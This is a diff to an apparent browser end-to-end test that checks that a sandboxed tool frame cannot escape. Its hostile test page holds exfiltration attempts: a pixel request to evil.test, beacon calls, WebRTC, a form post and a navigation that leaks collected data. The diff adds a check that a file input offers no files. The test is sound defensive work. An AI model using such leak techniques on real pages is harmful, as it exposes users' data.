@@ -5,8 +5,8 @@
  * reported once (the same frame again asks nothing), and an offer the computer takes back closes
  * its sheet unreported. Then a hostile tool tries every way out it knows, and is contained: a
  * beacon on 127.0.0.1 (every host name leads there too), a UDP listener for WebRTC and request
- * interception see nothing leave, it reaches neither the app's storage nor its page, and the frame
- * goes at its first navigation.
+ * interception see nothing leave, it reaches neither the app's storage nor its page, a file input
+ * offers no files, and the frame goes at its first navigation.
  */
 import { createSocket, type Socket } from 'node:dgram';
 import { createServer, type Server } from 'node:http';
@@ -71,6 +71,7 @@ function hostilePage(): string {
 <img src="http://evil.test/pixel.png"><img src="${B}/pixel2.png">
 <iframe srcdoc="<script>try{${rtc.replace(/'/g, '&quot;')}}catch(e){}</script>"></iframe>
 <form id="form" action="${B}/form" method="post"><input name="x" value="1"></form>
+<input type="file" id="file" aria-label="a file">
 <button id="nav" onclick="location.href='${B}/navigate?leak='+encodeURIComponent(JSON.stringify(R))">leave</button>
 <script>
 var R = {};
@@ -206,8 +207,14 @@ test('tools install from the computer and by its offers, bad ones say why, and a
   expect([first.geolocation, first.camera]).toEqual(['undefined', 'undefined']);
   expect(first.vibrate).toMatch(/^(false|none|blocked: \w+)$/);
   expect(first.topNavigation).toMatch(/^blocked/);
-  // It leaves its page: the frame goes, and the runner says why.
+  // A file input offers no files.
   const inner = (await toolFrame(page)) as Frame;
+  const choosers: unknown[] = [];
+  page.on('filechooser', (c) => choosers.push(c));
+  await inner.locator('#file').click();
+  await page.waitForTimeout(500);
+  expect(choosers).toEqual([]);
+  // It leaves its page: the frame goes, and the runner says why.
   await inner.locator('#nav').click().catch(() => undefined);
   await page.getByTestId('tool-left').waitFor();
   expect(await page.getByTestId('tool-frame').count()).toBe(0);
